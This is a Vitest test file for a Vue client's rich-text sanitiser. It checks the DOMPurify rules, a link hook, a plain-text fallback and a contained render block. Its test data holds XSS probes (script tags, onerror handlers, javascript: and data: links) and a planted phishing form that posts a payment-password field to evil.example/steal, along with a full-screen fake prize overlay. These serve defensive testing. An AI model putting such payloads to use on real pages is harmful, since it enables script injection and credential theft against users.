// happy-dom gives DOMPurify a DOM it cannot clean in (it hands markup back),
// so here the purifier is a recording stand-in: the tests check the rules
// this client adds (forbidden tags, the link hook), the fallback, and the
// contained block. richText.real.test.ts runs the real purifier over jsdom,
// and the browser journeys run it in Chromium.
import { afterEach, describe, expect, it, vi } from 'vitest';
import { mount } from '@vue/test-utils';

afterEach(() => {
  vi.doUnmock('dompurify');
  vi.resetModules();
});

type Hook = (node: Element) => void;

/** A stand-in purifier: records the config and hooks; `clean` says what it hands back. */
function standIn(clean: (html: string) => string, supported = true) {
  const hooks: Hook[] = [];
  const configs: unknown[] = [];
  const instance = {
    isSupported: supported,
    addHook: (_where: string, fn: Hook) => void hooks.push(fn),
    sanitize: (html: string, config: unknown) => {
      configs.push(config);
      return clean(html);
    },
  };
  const factory = Object.assign(() => instance, instance);
  vi.doMock('dompurify', () => ({ default: factory }));
  return { hooks, configs };
}

/** What DOMPurify itself would make of the probe (script, handler, style, input and script link gone). */
const PROBE_CLEANED = '<p>a</p><img src="x"><a>c</a>';

// A description that tries everything a page of the service could.
const PLANTED =
  '<p>丝滑</p><script>window.__hit = 1</script><style>body { display: none }</style>' +
  '<form action="https://evil.example/steal"><input name="pay" placeholder="支付密码"><button>确定</button></form>' +
  '<div id="cover" style="position: fixed; inset: 0; z-index: 99999; background: red">中奖了</div>';

describe('the purifier rules', () => {
  it('forbids style sheets, form controls and frames, and keeps to HTML', async () => {
    const s = standIn((html) => (html.includes('onerror="y()"') ? PROBE_CLEANED : '<p>ok</p>'));
    const { safeRichText } = await import('./richText');
    expect(safeRichText('<p>ok</p>')).toEqual({ html: '<p>ok</p>' });
    const config = s.configs.at(-1) as { FORBID_TAGS: string[]; USE_PROFILES: unknown };
    for (const tag of ['style', 'form', 'input', 'button', 'select', 'option', 'textarea', 'iframe', 'link', 'meta', 'base']) {
      expect(config.FORBID_TAGS).toContain(tag);
    }
    expect(config.USE_PROFILES).toEqual({ html: true });
  });

  it.each([
    ['javascript:window.__hit=4', null, null],
    [' JavaScript:alert(1)', null, null],
    ['data:text/html,<script>x</script>', null, null],
    ['/local/page', null, null],
    ['//evil.example/x', null, null],
    ['https://vemo.example/a', 'https://vemo.example/a', '_blank'],
    ['HTTP://vemo.example/b', 'HTTP://vemo.example/b', '_blank'],
  ])('a link to %j keeps href %j', async (href, kept, target) => {
    const s = standIn((html) => (html.includes('onerror="y()"') ? PROBE_CLEANED : html));
    const { safeRichText } = await import('./richText');
    safeRichText('<p>x</p>');
    const a = document.createElement('a');
    a.setAttribute('href', href);
    for (const hook of s.hooks) hook(a);
    expect(a.getAttribute('href')).toBe(kept);
    expect(a.getAttribute('target')).toBe(target);
    if (kept) expect(a.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('falls back to plain text where the purifier hands markup back', async () => {
    standIn((html) => html);
    const { safeRichText } = await import('./richText');
    expect(safeRichText('<p>丝滑&amp;香浓</p><script>alert(1)</script><style>p{}</style><img src=x onerror="alert(2)">保存')).toEqual({
      text: '丝滑&香浓 保存',
    });
  });

  it('treats an unsupported purifier as untrusted', async () => {
    standIn(() => PROBE_CLEANED, false);
    const { safeRichText } = await import('./richText');
    expect(safeRichText('<b>x</b>')).toEqual({ text: 'x' });
  });
});

describe('<RichText>', () => {
  async function render(clean: (html: string) => string, cleansProbe = true) {
    standIn((html) => (cleansProbe && html.includes('onerror="y()"') ? PROBE_CLEANED : clean(html)));
    const RichText = (await import('./components/RichText.vue')).default;
    return mount(RichText, { props: { html: PLANTED }, attrs: { 'data-test': 'content' }, attachTo: document.body });
  }

  it('renders the markup inside a contained, clipping block, so a fixed layer stays within its box', async () => {
    // what the purifier leaves of the planted text: the inline style is not its business
    const w = await render(() => '<p>丝滑</p><div id="cover" style="position: fixed; inset: 0; z-index: 99999; background: red">中奖了</div>');
    const block = w.element as HTMLElement;
    expect(block.getAttribute('data-test')).toBe('content');
    expect(block.getAttribute('data-rich')).toBe('html');
    // layout containment makes the block the containing block of fixed descendants; paint containment and overflow clip them
    expect(block.style.getPropertyValue('contain')).toBe('layout paint');
    expect(block.style.getPropertyValue('overflow')).toBe('hidden');
    const cover = document.getElementById('cover');
    expect(cover?.closest('[data-test="content"]')).toBe(block);
    expect(block.querySelectorAll('script, style, form, input, button')).toHaveLength(0);
    w.unmount();
  });

  it('shows the plain words in the same contained block when the purifier cannot be trusted', async () => {
    const w = await render((html) => html, false);
    const block = w.element as HTMLElement;
    expect(block.getAttribute('data-rich')).toBe('text');
    expect(block.style.getPropertyValue('contain')).toBe('layout paint');
    expect(block.querySelectorAll('*')).toHaveLength(0);
    expect(block.textContent).toBe('丝滑 中奖了');
    w.unmount();
  });
});
